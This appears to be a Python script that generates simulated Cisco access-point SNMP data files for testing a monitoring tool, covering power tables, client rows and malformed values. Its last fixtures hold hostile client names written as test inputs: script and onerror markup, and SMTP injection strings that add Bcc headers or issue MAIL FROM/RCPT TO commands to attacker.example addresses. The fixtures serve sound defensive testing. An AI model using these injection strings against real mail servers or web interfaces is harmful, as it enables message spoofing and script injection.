#!/usr/bin/python3
"""Writes the simulated access points of this directory (*.snmprec).

snmpsimd needs the records of a data file in object identifier order, which
is easy to get wrong by hand; edit the tables below and run this script.
"""
import os

HERE = os.path.dirname(os.path.abspath(__file__))

INTEGER, OCTETS, HEX, COUNTER, GAUGE, TICKS = '2', '4', '4x', '65', '66', '67'

# Status objects.
OFDM_1 = '1.3.6.1.4.1.9.9.272.1.1.2.14.1.10.1'
CLIENT_1 = '1.3.6.1.4.1.9.9.272.1.1.2.13.1.10.1'
CLIENT_2 = '1.3.6.1.4.1.9.9.272.1.1.2.13.1.10.2'
CHANNEL_1 = '1.3.6.1.4.1.9.9.272.1.1.2.5.1.3.1'
CHANNEL_2 = '1.3.6.1.4.1.9.9.272.1.1.2.5.1.3.2'
FIRMWARE = '1.3.6.1.4.1.9.9.25.1.1.1.2.5'
MODEL = '1.3.6.1.2.1.47.1.2.1.1.2.1'
MAC_1 = '1.3.6.1.2.1.2.2.1.6.1'
MAC_2 = '1.3.6.1.2.1.2.2.1.6.2'
MAC_AP = '1.3.6.1.2.1.2.2.1.6.3'
CCK_1 = '1.2.840.10036.4.3.1.10.1'
POWER_2 = '1.2.840.10036.4.3.1.10.2'
UPTIME = '1.3.6.1.2.1.1.3.0'
# The IEEE 802.11 MIB's power-level table, one row per radio ifIndex:
# column 1 the number of levels the radio supports, columns 2 to 9 the power
# of levels 1 to 8 in mW.
POWER_ENTRY = '1.2.840.10036.4.3.1'
# A 2.4 GHz radio with eight levels and a 5 GHz one with five.
POWER_TABLES = {1: (100, 50, 30, 20, 10, 5, 2, 1), 2: (40, 20, 10, 5, 2)}

CLIENT_TABLE = '1.3.6.1.4.1.9.9.273.1.3.1.1'
DETAILS_TABLE = '1.3.6.1.4.1.9.9.273.1.2.1.1'
# Something that sorts after the client table, so that a walk runs past it
# into another object instead of the end of the agent's data.
BEYOND_TABLE = '1.3.6.1.6.3.1.1.6.1.0'


def writable(value, refused=()):
    """A transmit-power level that accepts SETs, except the refused values."""
    settings = 'value=%d' % value
    if refused:
        settings += ',vlist=' + ':'.join('eq:%d:wrongvalue' % v for v in refused)
    return ('2:writecache', settings)


def power_table(tables=None):
    """The power-level table's rows; tables maps a radio's ifIndex to its mW per level."""
    records = {}
    for radio, milliwatts in (tables or POWER_TABLES).items():
        records['%s.1.%d' % (POWER_ENTRY, radio)] = (INTEGER, str(len(milliwatts)))
        for level, mw in enumerate(milliwatts, start=1):
            records['%s.%d.%d' % (POWER_ENTRY, 1 + level, radio)] = (INTEGER, str(mw))
    return records


def status(macs, levels, channels, firmware, model, uptime, refused=None, tables=None):
    """The thirteen status objects and the power-level table; levels are
    (ofdm1, client1, client2, cck1, power2)."""
    refused = refused or {}
    ofdm1, client1, client2, cck1, power2 = levels
    return {
        **power_table(tables),
        OFDM_1: writable(ofdm1, refused.get(OFDM_1, ())),
        CLIENT_1: writable(client1, refused.get(CLIENT_1, ())),
        CLIENT_2: writable(client2, refused.get(CLIENT_2, ())),
        CCK_1: writable(cck1, refused.get(CCK_1, ())),
        POWER_2: writable(power2, refused.get(POWER_2, ())),
        CHANNEL_1: (INTEGER, str(channels[0])),
        CHANNEL_2: (INTEGER, str(channels[1])),
        FIRMWARE: (OCTETS, firmware),
        MODEL: (OCTETS, model),
        MAC_1: (HEX, macs[0]),
        MAC_2: (HEX, macs[1]),
        MAC_AP: (HEX, macs[2]),
        UPTIME: (TICKS, str(uptime)),
    }


def index(interface, ssid, mac):
    ssid_bytes = ssid.encode('latin-1')
    octets = bytes.fromhex(mac.replace(':', ''))
    return '.'.join(str(x) for x in [interface, len(ssid_bytes), *ssid_bytes, *octets])


def clients(rows, details=True):
    """rows: (interface, ssid, mac, rate, uptime, rssi, snr, dups, retries, fails, name, address)."""
    records = {}
    for (interface, ssid, mac, rate, up, rssi, snr, dups, retries, fails, name, address) in rows:
        i = index(interface, ssid, mac)
        for column, tag, value in ((1, GAUGE, rate), (2, GAUGE, up), (3, INTEGER, rssi),
                                   (4, INTEGER, snr), (5, COUNTER, 1000 + up % 997),
                                   (10, COUNTER, dups), (11, COUNTER, retries),
                                   (12, COUNTER, fails)):
            records['%s.%d.%s' % (CLIENT_TABLE, column, i)] = (tag, str(value))
        if details and name is not None:
            # Names given as bytes may hold anything an access point can
            # send (NUL, line breaks): they go out as hex.
            records['%s.13.%s' % (DETAILS_TABLE, i)] = (
                (HEX, name.hex()) if isinstance(name, bytes) else (OCTETS, name))
            records['%s.16.%s' % (DETAILS_TABLE, i)] = (HEX, bytes(address).hex())
    return records


def write(name, records, comment):
    def key(oid):
        return [int(x) for x in oid.split('.')]
    with open(os.path.join(HERE, name), 'w', encoding='latin-1', newline='\n') as f:
        for oid in sorted(records, key=key):
            tag, value = records[oid]
            f.write('%s|%s|%s\n' % (oid, tag, value))
    print('%s: %d records (%s)' % (name, len(records), comment))


AP1_STATUS = status(('003a99a10001', '003a99a10002', '003a99a10003'), (2, 1, 3, 1, 2), (6, 36),
                    'CW_VERSION$12.4(25d)JA1$',
                    'Cisco Aironet 1240 Series AIR-AP1242AG-E-K9 access point', 123456789)
AP1_CLIENTS = [
    (1, 'lab', '00:1A:2B:3C:4D:5E', 108, 3600, -45, 40, 1, 12, 0, 'laptop-1', (192, 168, 100, 21)),
    (1, 'guest', '00:1A:2B:3C:4D:60', 11, 120, -85, 5, 3, 80, 9, 'phone-2', (192, 168, 100, 22)),
    (2, 'lab', '00:1A:2B:3C:4D:61', 300, 86400, -52, 35, 0, 4, 1, 'printer-2', (192, 168, 100, 200)),
    (2, 'guest', '00:1A:2B:3C:4D:62', 12, 45, -87, 4, 7, 150, 22, 'tablet-4', (10, 0, 0, 4)),
    (1, 'lab', '00:1A:2B:3C:4D:63', 48, 600, -60, 25, 2, 9, 0, 'camera-5', (192, 168, 100, 25)),
]
write('ap1.snmprec', {**AP1_STATUS, **clients(AP1_CLIENTS)}, 'main access point, v2c')

AP2_STATUS = status(('003a99b20001', '003a99b20002', '003a99b20003'), (4, 3, 5, 2, 1), (11, 149),
                    'CW_VERSION$15.3(3)JD4$',
                    'Cisco Aironet 2600 Series AIR-CAP2602I-E-K9 access point', 8640000)
AP2_CLIENTS = [
    (1, "o'hara", '00:1A:2B:3C:4E:01', 130, 7200, -86, 6, 4, 60, 5, "o'hara-laptop", (172, 16, 0, 11)),
    (2, 'caf\u00e9', '00:1A:2B:3C:4E:02', 144, 300, -48, 42, 0, 2, 0, 'cafe-till', (172, 16, 0, 12)),
    (1, 'lab', '00:1A:2B:3C:4E:03', 54, 900, -58, 30, 1, 7, 0, 'scanner-3', (172, 16, 0, 13)),
]
write('ap2.snmprec', {**AP2_STATUS, **clients(AP2_CLIENTS), BEYOND_TABLE: (INTEGER, '1')},
      'main access point, v3 authPriv')

radio2_missing = {oid: v for oid, v in AP1_STATUS.items()
                  if oid not in (MAC_2, CHANNEL_2, POWER_2, CLIENT_2)
                  and not (oid.startswith(POWER_ENTRY + '.') and oid.endswith('.2'))}
write('ap-radio2-missing.snmprec', {**radio2_missing, BEYOND_TABLE: (INTEGER, '1')},
      'no interface 2 objects, no clients')

edge = {
    OFDM_1: (INTEGER, str(65536 + 1)),
    CLIENT_1: (INTEGER, '65535'),
    CLIENT_2: (INTEGER, '-65536'),
    CHANNEL_1: (INTEGER, '11'),
    CHANNEL_2: (OCTETS, '149'),            # wrong type: ignored
    FIRMWARE: (OCTETS, 'CW_VERSION$0123456789$'),
    MODEL: (OCTETS, 'Cisco Aironet 1240 Series'),
    MAC_1: (INTEGER, '5'),                 # wrong type: ignored
    MAC_2: (HEX, ''),
    MAC_AP: (HEX, '003a99c3'),
    CCK_1: (INTEGER, '-1'),
    POWER_2: (INTEGER, '12'),
    UPTIME: (TICKS, '4294967295'),
}
# Malformed client rows: an identifier too short to hold a MAC, and one whose
# SSID length claims more than the identifier carries.
edge.update({
    CLIENT_TABLE + '.1.2.9': (GAUGE, '24'),
    CLIENT_TABLE + '.1.1.200.97.0.26.43.60.77.94': (GAUGE, '54'),
    CLIENT_TABLE + '.3.2.9': (INTEGER, '-70'),
    CLIENT_TABLE + '.3.1.200.97.0.26.43.60.77.94': (INTEGER, '-40'),
})
write('ap-edge-values.snmprec', edge, 'status edge values and malformed client rows')

gone = clients(AP1_CLIENTS[:3])
for oid in list(gone):
    if oid.startswith(DETAILS_TABLE) and oid.endswith(index(*AP1_CLIENTS[0][:3])):
        del gone[oid]
write('ap-client-gone.snmprec', {**AP1_STATUS, **gone}, 'first client has no details')

REFUSED = {CLIENT_1: (9,), CLIENT_2: (8,), OFDM_1: (8,), CCK_1: (9,), POWER_2: (8,)}
write('ap-tx-refusing.snmprec',
      status(('003a99d40001', '003a99d40002', '003a99d40003'), (2, 1, 3, 1, 2), (1, 40),
             'CW_VERSION$12.4(25d)JA1$',
             'Cisco Aironet 1240 Series AIR-AP1242AG-E-K9 access point', 500, REFUSED),
      'refuses 8 for objects 2, 3 and 5, and 9 for objects 1 and 4')

REFUSED_FALLBACKS = {CLIENT_1: (9,), CLIENT_2: (8, 5), OFDM_1: (8, 7), CCK_1: (9,), POWER_2: (8, 5)}
write('ap-tx-refusing-fallbacks.snmprec',
      status(('003a99e50001', '003a99e50002', '003a99e50003'), (2, 1, 3, 1, 2), (1, 40),
             'CW_VERSION$12.4(25d)JA1$',
             'Cisco Aironet 1240 Series AIR-AP1242AG-E-K9 access point', 500, REFUSED_FALLBACKS),
      'also refuses the fallback levels 5, 7 and 5')

# Clients that test how the cycle stores them: one under two SSIDs, and two
# whose stored rows the tests arrange (moved radio, duplicate rows). The
# model's fifth word and one client name are long enough to push the
# statements that carry them past 511 characters.
ROAMING_STATUS = status(('003a99f60001', '003a99f60002', '003a99f60003'), (2, 1, 3, 1, 2), (1, 44),
                        'CW_VERSION$12.4(25d)JA1$',
                        'Cisco Aironet 1240 Series AIR-' + 'X' * 600 + ' access point', 4200)
ROAMING_CLIENTS = [
    (1, 'lab', '00:1A:2B:3C:4F:01', 108, 100, -50, 30, 0, 1, 0, 'roamer', (10, 1, 0, 1)),
    (1, 'guest', '00:1A:2B:3C:4F:01', 108, 100, -52, 28, 0, 1, 0, 'r' * 700, (10, 1, 0, 1)),
    (1, 'lab', '00:1A:2B:3C:4F:02', 48, 200, -60, 25, 0, 2, 0, 'mover', (10, 1, 0, 2)),
    (2, 'lab', '00:1A:2B:3C:4F:03', 24, 300, -70, 20, 0, 3, 0, 'twin', (10, 1, 0, 3)),
]
write('ap-roaming.snmprec', {**ROAMING_STATUS, **clients(ROAMING_CLIENTS)},
      'a client under two SSIDs, long model and client name')

# A client whose name is hostile to whoever shows it: quotes, markup, a line
# break, bytes above 127 that are not UTF-8, and a NUL byte followed by text.
HOSTILE_NAME = (b'Eve\'s "<script>window.__pwned=1</script><img src=x onerror=window.__pwned=1>"'
                b'\r\nline 2 \xe9t\xe9\x00after the NUL')
write('ap-hostile.snmprec',
      {**status(('003a99a70001', '003a99a70002', '003a99a70003'), (2, 1, 3, 1, 2), (1, 44),
                'CW_VERSION$12.4(25d)JA1$',
                'Cisco Aironet 1240 Series AIR-AP1242AG-E-K9 access point', 7200),
       **clients([(1, 'lab', '00:1A:2B:3C:4F:66', 54, 60, -90, 3, 0, 1, 0, HOSTILE_NAME, (10, 7, 0, 66))])},
      'a client with a hostile name')

# Weak clients whose names try to add header lines, end the message early or
# start SMTP commands of their own, beside names that are merely unusual.
HOSTILE_STATUS = status(('003a99a80001', '003a99a80002', '003a99a80003'), (2, 1, 3, 1, 2), (6, 36),
                        'CW_VERSION$12.4(25d)JA1$',
                        'Cisco Aironet 1240 Series AIR-AP1242AG-E-K9 access point', 4200)
HOSTILE_CLIENTS = [
    (1, 'lab', '00:1A:2B:3C:70:01', 11, 60, -90, 3, 0, 1, 0,
     b'evil\r\nBcc: victim@attacker.example\r\nSubject: owned', (10, 7, 0, 1)),
    (1, 'lab', '00:1A:2B:3C:70:02', 11, 60, -90, 3, 0, 1, 0,
     b'\r\n.\r\nMAIL FROM:<spoof@attacker.example>\r\nRCPT TO:<victim@attacker.example>\r\nDATA',
     (10, 7, 0, 2)),
    (1, 'lab', '00:1A:2B:3C:70:03', 11, 60, -90, 3, 0, 1, 0, b'.dot-first', (10, 7, 0, 3)),
    (2, 'lab', '00:1A:2B:3C:70:04', 11, 60, -90, 3, 0, 1, 0,
     'J\u00fcrgen\u2019s phone'.encode('utf-8'), (10, 7, 0, 4)),
    (2, 'lab', '00:1A:2B:3C:70:05', 11, 60, -90, 3, 0, 1, 0, b'caf\xe9\x1b[31m', (10, 7, 0, 5)),
]
write('ap-hostile-names.snmprec', {**HOSTILE_STATUS, **clients(HOSTILE_CLIENTS)},
      'weak clients with names that try to break out of a mail body')

# Hostile client names and an SSID for the console's interface
# tests: quotes, markup, line ends, a zero byte (the text ends there), bytes
# that are not UTF-8 and bytes that are. Names go out as hex octets, so that
# any byte survives the data file.
CONSOLE_TEXTS_STATUS = status(('003a99a90001', '003a99a90002', '003a99a90003'), (2, 1, 3, 1, 2), (6, 40),
                              'CW_VERSION$12.4(25d)JA1$',
                              'Cisco Aironet 1240 Series AIR-AP1242AG-E-K9 access point', 77700)
CONSOLE_NAMES = [
    b'"dq" \'sq\' <script>alert(1)</script>',
    b'line one\r\nline two',
    b'caf\xe9 \xff\xfe latin',
    b'caf\xc3\xa9 utf8',
    b'before zero\x00after zero',
]
CONSOLE_SSID = 'we"b\\n\nx'
CONSOLE_TEXTS_CLIENTS = [
    (1, CONSOLE_SSID, '00:1A:2B:3C:47:0%d' % i, 54, 100 + i, -50 - i, 30 - i, 0, 1, 0, 'placeholder',
     (10, 7, 0, i)) for i in range(len(CONSOLE_NAMES))
]
console_texts = clients(CONSOLE_TEXTS_CLIENTS)
for (row, name) in zip(CONSOLE_TEXTS_CLIENTS, CONSOLE_NAMES):
    console_texts['%s.13.%s' % (DETAILS_TABLE, index(*row[:3]))] = (HEX, name.hex())
write('ap-console-texts.snmprec', {**CONSOLE_TEXTS_STATUS, **console_texts}, 'hostile client names and SSID')

# Weak clients whose names, escaped for a mail body, would make a line longer
# than SMTP allows: 250 bytes that are not UTF-8 (each four characters once
# escaped) and 1,000 plain characters.
LONG_NAMES_STATUS = status(('003a99aa0001', '003a99aa0002', '003a99aa0003'), (2, 1, 3, 1, 2), (6, 36),
                           'CW_VERSION$12.4(25d)JA1$',
                           'Cisco Aironet 1240 Series AIR-AP1242AG-E-K9 access point', 4300)
LONG_NAMES = [b'\xff' * 250, b'n' * 1000]
LONG_NAMES_CLIENTS = [
    (1, 'lab', '00:1A:2B:3C:71:0%d' % i, 11, 60, -90, 3, 0, 1, 0, 'placeholder', (10, 7, 1, i))
    for i in range(1, len(LONG_NAMES) + 1)
]
long_names = clients(LONG_NAMES_CLIENTS)
for (row, name) in zip(LONG_NAMES_CLIENTS, LONG_NAMES):
    long_names['%s.13.%s' % (DETAILS_TABLE, index(*row[:3]))] = (HEX, name.hex())
write('ap-long-names.snmprec', {**LONG_NAMES_STATUS, **long_names}, 'weak clients with very long names')
